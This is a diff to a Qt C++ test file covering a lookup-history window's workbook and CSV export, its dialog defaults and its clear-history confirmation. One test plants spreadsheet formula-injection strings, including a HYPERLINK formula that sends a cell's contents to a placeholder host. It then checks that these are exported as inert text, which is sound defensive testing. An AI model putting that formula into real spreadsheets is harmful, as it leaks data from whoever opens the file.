@@ -4,15 +4,21 @@
 #include "flows/history/history_store.h"
 #include "flows/history/history_window.h"
 #include "tests/flows/history/history_fixture.h"
+#include "tests/flows/history/workbook_reader.h"
 #include "ui_history_window.h"
 
 #include <QAccessible>
 #include <QApplication>
 #include <QClipboard>
+#include <QDir>
 #include <QFile>
+#include <QMessageBox>
+#include <QPushButton>
 #include <QSignalSpy>
+#include <QStandardPaths>
 #include <QTemporaryDir>
 #include <QTest>
+#include <QTimer>
 #include <QToolButton>
 
 using namespace ftq;
@@ -34,19 +40,22 @@ struct Answerer
     std::vector<NoticeRequest> asked;
 };
 
-// Answers the export dialog with `path`, and keeps how often it was asked.
+// Answers the export dialog with `path` and the file type of `format`, and keeps how often it
+// was asked and what it offered.
 struct PathAnswer
 {
-    explicit PathAnswer(QString path)
+    explicit PathAnswer(QString path, ExportFormat format = ExportFormat::Workbook)
     {
-        setExportPathAsker([this, path](QWidget *, const QString &) {
+        setExportPathAsker([this, path, format](QWidget *, const QString &suggestedPath) {
             ++asked;
-            return path;
+            suggested = suggestedPath;
+            return ExportTarget{path, format};
         });
     }
     ~PathAnswer() { setExportPathAsker({}); }
 
     int asked = 0;
+    QString suggested;
 };
 
 QString cell(QWidget &window, int row, int column)
@@ -234,38 +243,134 @@ private Q_SLOTS:
             QStringLiteral("本次查询的报告未能读出")));
     }
 
-    void exportsCsv_data()
+    void exports_data()
     {
         QTest::addColumn<bool>("selectedOnly");
         QTest::addColumn<QString>("filter");
         QTest::addColumn<QList<int>>("exported"); // positions in m_entries
-        QTest::newRow("selection") << true << QString() << QList<int>{0, 2};
-        QTest::newRow("everything, whatever the filter")
-            << false << QStringLiteral("0002") << QList<int>{0, 1, 2};
+        QTest::addColumn<ExportFormat>("format");
+        QTest::addColumn<QString>("file");
+        for (const ExportFormat format : {ExportFormat::Workbook, ExportFormat::Csv}) {
+            const QString ending = format == ExportFormat::Csv ? u".csv"_qs : u".xlsx"_qs;
+            QTest::addRow("selection%s", qPrintable(ending))
+                << true << QString() << QList<int>{0, 2} << format << u"out"_qs + ending;
+            QTest::addRow("everything, whatever the filter%s", qPrintable(ending))
+                << false << QStringLiteral("0002") << QList<int>{0, 1, 2} << format
+                << u"out"_qs + ending;
+        }
     }
 
-    void exportsCsv()
+    void exports()
     {
         QFETCH(bool, selectedOnly);
         QFETCH(QString, filter);
         QFETCH(QList<int>, exported);
+        QFETCH(ExportFormat, format);
+        QFETCH(QString, file);
         HistoryWindow window(*m_store);
         window.form().编辑框1->setText(filter);
         if (selectedOnly)
             selectRows(window, {0, 2});
-        const QString path = m_dir->filePath(QStringLiteral("out"));
-        PathAnswer answer(path);
+        PathAnswer answer(m_dir->filePath(u"out"_qs), format);
         Answerer notices(1);
         (selectedOnly ? window.form().按钮2 : window.form().按钮3)->click();
 
         std::vector<LookupEntry> expected;
         for (const int i : exported)
             expected.push_back(m_entries[static_cast<std::size_t>(i)]);
-        const QByteArray csv = readFile(path + QStringLiteral(".csv"));
-        QCOMPARE(csv, historyCsv(expected));
-        QCOMPARE(testing::readCsv(csv).size(), expected.size() + 1);
+        const QString path = m_dir->filePath(file);
+        if (format == ExportFormat::Csv) {
+            const QByteArray csv = readFile(path);
+            QCOMPARE(csv, historyCsv(expected));
+        } else {
+            const testing::ReadWorkbook book = testing::readWorkbook(path);
+            QVERIFY2(book.error.isEmpty(), qPrintable(book.error));
+            QCOMPARE(book.rowCount(), qsizetype(expected.size() + 1));
+            for (std::size_t i = 0; i < expected.size(); ++i)
+                QCOMPARE(book.cell(int(i) + 1, 3).value.toString(), expected[i].serial);
+        }
+        QCOMPARE(QFileInfo(path).permissions() & ~(QFile::ReadUser | QFile::WriteUser),
+                 QFile::ReadOwner | QFile::WriteOwner);
         QCOMPARE(notices.asked.size(), std::size_t(1));
         QCOMPARE(toUiText(notices.asked[0].message), QStringLiteral("导出成功！"));
+    }
+
+    // The dialog offers a workbook named for today in the user's documents folder.
+    void export_offersTodaysWorkbookInTheDocumentsFolder()
+    {
+        HistoryWindow window(*m_store);
+        PathAnswer cancel{QString()};
+        window.form().按钮3->click();
+        QString documents = QStandardPaths::writableLocation(QStandardPaths::DocumentsLocation);
+        if (!QFileInfo(documents).isDir())
+            documents = QDir::homePath();
+        QCOMPARE(QFileInfo(cancel.suggested).absolutePath(), QDir(documents).absolutePath());
+        QCOMPARE(QFileInfo(cancel.suggested).fileName(),
+                 u"查询记录-"_qs + QDate::currentDate().toString(Qt::ISODate) + u".xlsx"_qs);
+    }
+
+    // Each value of the workbook is a text cell holding exactly what the window shows of it,
+    // whatever a spreadsheet would make of it otherwise; the time is a date cell.
+    void exportedWorkbook_holdsWhatTheWindowShows()
+    {
+        const struct
+        {
+            QString serial;
+            QString faceTime;
+            QString left;
+        } crafted[] = {
+            {u"=1+1"_qs, u"+8613800138000"_qs, u"0012"_qs},
+            {u"=HYPERLINK(\"http://x/?d=\"&B2,\"点击\")"_qs, u"13800138000"_qs, u"-1"_qs},
+            {u"356789101234567"_qs, u"@SUM(A1:A9)"_qs, QString()},
+        };
+        int n = 10;
+        for (const auto &c : crafted) {
+            LookupEntry entry = testing::seriesEntry(n++);
+            entry.key = u"=KEY-0123456789"_qs;
+            entry.serial = c.serial;
+            entry.faceTimeNumber = c.faceTime;
+            entry.lookupsLeft = c.left;
+            QVERIFY(m_store->add(entry) > 0);
+        }
+
+        HistoryWindow window(*m_store);
+        PathAnswer answer(m_dir->filePath(u"all"_qs));
+        Answerer notices(1);
+        window.form().按钮3->click();
+        const testing::ReadWorkbook book = testing::readWorkbook(m_dir->filePath(u"all.xlsx"_qs));
+        QVERIFY2(book.error.isEmpty(), qPrintable(book.error));
+        const int rows = window.form().超级列表框1->model()->rowCount();
+        QCOMPARE(rows, 6);
+        QCOMPARE(book.rowCount(), qsizetype(rows + 1));
+
+        const QStringList labels{u"设备型号："_qs,         u"序列号或IMEI："_qs,
+                                 u"首次激活日期："_qs,     u"最后刷机激活日期："_qs,
+                                 u"FaceTime激活号码："_qs, u"剩余可用查询次数："_qs};
+        for (int row = 0; row < rows; ++row) {
+            selectRows(window, {row});
+            const QStringList shown = window.form().编辑框2->toPlainText().split(u'\n');
+            const auto shownAfter = [&](const QString &label) {
+                for (const QString &line : shown)
+                    if (line.trimmed().startsWith(label))
+                        return line.trimmed().mid(label.size()).trimmed();
+                return u"<not shown>"_qs;
+            };
+            const testing::WorkbookCell time = book.cell(row + 1, 0);
+            QCOMPARE(time.type, u"d"_qs);
+            QCOMPARE(QDateTime::fromString(time.value.toString(), Qt::ISODate)
+                         .toString(u"yyyy-MM-dd HH:mm:ss"_qs),
+                     shownAfter(u"查询时间"_qs));
+            QCOMPARE(book.cell(row + 1, 1).value.toString(), shownAfter(u"Key"_qs));
+            QCOMPARE(book.cell(row + 1, 1).value.toString(), cell(window, row, 4));
+            for (int value = 0; value < labels.size(); ++value) {
+                const testing::WorkbookCell written = book.cell(row + 1, value + 2);
+                QString expected = shownAfter(labels[value]);
+                if (value == 5)
+                    expected.chop(1); // the window says "97次"
+                QCOMPARE(written.value.toString(), expected);
+                QCOMPARE(written.type, expected.isEmpty() ? QString() : u"s"_qs);
+            }
+        }
     }
 
     void exportCancelledOrFailing_writesNothingOrSaysSo()
@@ -306,7 +411,7 @@ private Q_SLOTS:
             Answerer no(7);
             window.form().按钮5->click();
             QCOMPARE(no.asked.size(), std::size_t(1));
-            QCOMPARE(no.asked[0].style, noticeStyle::yesNo);
+            QCOMPARE(no.asked[0].style, noticeStyle::yesNo | noticeStyle::defaultSecond);
             QCOMPARE(toUiText(no.asked[0].message),
                      QStringLiteral("确定要清空全部查询记录吗？清空后无法恢复！"));
             QCOMPARE(m_store->entries().size(), std::size_t(3));
@@ -318,6 +423,28 @@ private Q_SLOTS:
         QCOMPARE(window.form().标签2->text(), QStringLiteral("共 0 条记录"));
         QVERIFY(!window.form().按钮3->isEnabled());
         QVERIFY(!window.form().按钮5->isEnabled());
+    }
+
+    // Clearing cannot be undone: Enter on its question answers 否, Escape too.
+    void clear_enterOnTheRealQuestionKeepsEverything()
+    {
+        HistoryWindow window(*m_store);
+        window.show();
+        for (const Qt::Key key : {Qt::Key_Return, Qt::Key_Enter, Qt::Key_Escape}) {
+            QString defaultButton;
+            QTimer::singleShot(0, qApp, [key, &defaultButton] {
+                auto *box = qobject_cast<QMessageBox *>(QApplication::activeModalWidget());
+                if (!box)
+                    return;
+                for (QAbstractButton *button : box->buttons())
+                    if (qobject_cast<QPushButton *>(button)->isDefault())
+                        defaultButton = button->text();
+                QTest::keyClick(box, key);
+            });
+            window.form().按钮5->click();
+            QCOMPARE(defaultButton.left(1), u"否"_qs);
+            QCOMPARE(m_store->entries().size(), std::size_t(3));
+        }
     }
 
     void historyThatCannotOpen_saysSoAndOffersNothing()
